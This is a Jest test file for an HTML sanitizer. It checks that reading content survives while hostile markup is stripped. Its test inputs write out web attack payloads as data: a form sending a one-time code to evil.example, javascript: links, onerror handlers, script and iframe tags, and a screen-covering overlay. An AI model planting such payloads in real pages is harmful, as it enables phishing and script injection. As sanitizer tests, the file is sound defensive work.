/*
 * Runs hostile and ordinary backend HTML through sanitizeHtml and inspects the result as a parsed
 * tree. Each case goes through one helper with a fixed backend address, so picture rules have a
 * known origin to compare with. The cases check both sides: reading content must survive with its
 * useful attributes, while anything that submits, covers the screen, runs script or loads from a
 * refused address must go.
 */
import { sanitizeHtml } from "./sanitize-html";

/**
 * Plain http matters here: an https backend would not show the same-origin exception for http
 * pictures. Its path does not affect "/storage/a.png", which resolves from the root of the origin.
 */
const BACKEND = "http://backend.test/backend/public/api/v1";

/** The sanitised page, parsed, to look at what is left. */
function shown(html: string): HTMLElement {
  const root = document.createElement("div");
  // Parsing the output again tests what a browser would build from it, not how the string happens
  // to be written.
  root.innerHTML = sanitizeHtml(html, { backendBaseUrl: BACKEND });
  return root;
}

describe("sanitizeHtml", () => {
  it("keeps text, headings, lists, tables, links and pictures", () => {
    const root = shown(
      "<h2>Refunds</h2><p>Read <strong>this</strong> <a href='https://ostrel.app/terms' title='Terms'>terms</a>.</p>" +
        "<ul><li>One</li></ul><ol start='3'><li>Three</li></ol>" +
        "<table><thead><tr><th scope='col'>Fare</th></tr></thead><tbody><tr><td colspan='2'>₹50</td></tr></tbody></table>" +
        "<img src='https://cdn.ostrel.app/map.png' alt='Map' width='300'>",
    );
    expect(root.querySelector("h2")?.textContent).toBe("Refunds");
    expect(root.querySelector("strong")?.textContent).toBe("this");
    expect(root.querySelector("a")?.getAttribute("href")).toBe("https://ostrel.app/terms");
    expect(root.querySelector("a")?.getAttribute("title")).toBe("Terms");
    expect(root.querySelectorAll("li")).toHaveLength(2);
    expect(root.querySelector("ol")?.getAttribute("start")).toBe("3");
    expect(root.querySelector("th")?.getAttribute("scope")).toBe("col");
    expect(root.querySelector("td")?.getAttribute("colspan")).toBe("2");
    const img = root.querySelector("img");
    expect(img?.getAttribute("src")).toBe("https://cdn.ostrel.app/map.png");
    expect(img?.getAttribute("alt")).toBe("Map");
    // The input has no such attribute: the sanitiser must add it, so loading a picture does not
    // reveal the page's address.
    expect(img?.getAttribute("referrerpolicy")).toBe("no-referrer");
  });

  it("drops a form that would send the window away with what the rider types", () => {
    const root = shown(
      "<form action='https://evil.example/steal' method='post'><p>Confirm your number</p>" +
        "<input name='otp'><button formaction='https://evil.example/'>Send</button>" +
        "<select><option>1</option></select><textarea>x</textarea></form>",
    );
    expect(root.querySelector("form, input, button, select, textarea, option")).toBeNull();
    // Removing the form must not take its readable text along.
    expect(root.textContent).toContain("Confirm your number");
  });

  it("drops an image map and its area links", () => {
    const root = shown(
      "<img src='https://cdn.ostrel.app/m.png' usemap='#m'><map name='m'><area href='https://evil.example/' shape='rect' coords='0,0,999,999'></map>",
    );
    expect(root.querySelector("map, area")).toBeNull();
    // Without its map the attribute would point at nothing, so it has to go while the picture
    // itself stays.
    expect(root.querySelector("img")?.hasAttribute("usemap")).toBe(false);
  });

  it("drops styles, classes and ids, so nothing can cover the screen", () => {
    const root = shown(
      "<div style='position:fixed;inset:0;z-index:99999;background:#fff' class='overlay' id='root'>Tap to continue</div>" +
        "<style>body{display:none}</style><link rel='stylesheet' href='https://evil.example/x.css'>" +
        "<table background='http://evil.example/bg.png'><tr><td>x</td></tr></table>",
    );
    const div = root.querySelector("div");
    // An empty list is stricter than checking style, class and id one by one: no attribute at all
    // may remain on the div.
    expect(div?.getAttributeNames()).toEqual([]);
    expect(root.querySelector("style, link")).toBeNull();
    expect(root.querySelector("table")?.hasAttribute("background")).toBe(false);
    // Searching the whole markup also catches the address in an attribute or element that the
    // checks above do not name.
    expect(root.innerHTML).not.toContain("evil.example");
  });

  // The protocol-relative address inherits http from the backend, and its host differs, so it is
  // refused like plain http elsewhere.
  it.each([
    ["plain http elsewhere", "http://elsewhere.example/pixel.png", null],
    ["a protocol-relative address", "//elsewhere.example/pixel.png", null],
    ["a data address", "data:image/png;base64,iVBORw0KGgo=", null],
    [
      "the backend's origin over http",
      "http://backend.test/storage/a.png",
      "http://backend.test/storage/a.png",
    ],
    ["a path on the backend", "/storage/a.png", "http://backend.test/storage/a.png"],
    ["https anywhere", "https://cdn.example/a.png", "https://cdn.example/a.png"],
  ])("a picture from %s loads from %s", (_name, src, expected) => {
    const img = shown(`<img src="${src}" alt="x">`).querySelector("img");
    expect(img?.getAttribute("src") ?? null).toBe(expected);
    // A missing img would give undefined here and fail, so a refused picture must stay as an
    // element that merely has no src.
    expect(img?.hasAttribute("srcset")).toBe(false);
  });

  it("drops scripts, frames, event handlers and javascript: links", () => {
    const root = shown(
      "<a href='javascript:alert(1)'>tap</a><a href='JaVaScRiPt:alert(1)'>tap</a>" +
        "<img src='https://cdn.example/a.png' onerror='alert(1)'><script>alert(1)</script>" +
        "<iframe src='https://evil.example/'></iframe><svg><a href='https://evil.example/'>s</a></svg>" +
        "<a href='https://ostrel.app' target='_blank' ping='https://evil.example/'>ok</a>",
    );
    const links = [...root.querySelectorAll("a")];
    // The two javascript: links keep their element but lose the href. A fourth entry would mean
    // that the link inside the svg had outlived it.
    expect(links.map((a) => a.getAttribute("href"))).toEqual([null, null, "https://ostrel.app"]);
    // The exact list shows that target and ping are gone and that nothing was added to the link.
    expect(links[2]?.getAttributeNames()).toEqual(["href"]);
    expect(root.querySelector("script, iframe, svg")).toBeNull();
    expect(root.querySelector("img")?.hasAttribute("onerror")).toBe(false);
  });
});
